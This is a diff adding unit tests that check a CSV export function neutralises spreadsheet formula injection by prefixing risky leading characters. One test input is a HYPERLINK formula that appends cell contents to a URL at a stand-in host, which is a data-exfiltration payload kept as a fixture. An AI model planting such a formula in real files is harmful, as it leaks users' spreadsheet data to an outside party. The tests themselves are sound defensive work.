@@ -28,6 +28,26 @@ describe("toCsv", () => {
     expect(toCsv([[cell]])).toBe(BOM + text);
   });
 
+  it.each([
+    ["an equals sign", "=1+1", "'=1+1"],
+    ["a link formula", '=HYPERLINK("http://x.example/?"&A1,"open")', `"'=HYPERLINK(""http://x.example/?""&A1,""open"")"`],
+    ["a plus", "+SUM(A1:A2)", "'+SUM(A1:A2)"],
+    ["a minus", "-2+3", "'-2+3"],
+    ["an at sign", "@cmd", "'@cmd"],
+    ["a leading tab", "\t=1", "'\t=1"],
+    ["a leading carriage return", "\r=1", "'\r=1"],
+    ["a number as text", "-3.5", "-3.5"],
+    ["a signed exponent as text", "+1e5", "+1e5"],
+    ["an inner equals sign", "a=b", "a=b"],
+    ["an em dash", "—", "—"],
+  ])("neutralises %s only where a spreadsheet would run it", (_name, cell, text) => {
+    expect(toCsv([[cell]])).toBe(BOM + text);
+  });
+
+  it("leaves numbers as numbers", () => {
+    expect(toCsv([[-1, -0.25, 1e21]])).toBe(`${BOM}-1,-0.25,1e+21`);
+  });
+
   it("has no line end after the last row and only the mark for no rows", () => {
     expect(toCsv([["a"], ["b"], ["c"]])).toBe(`${BOM}a\r\nb\r\nc`);
     expect(toCsv([])).toBe(BOM);
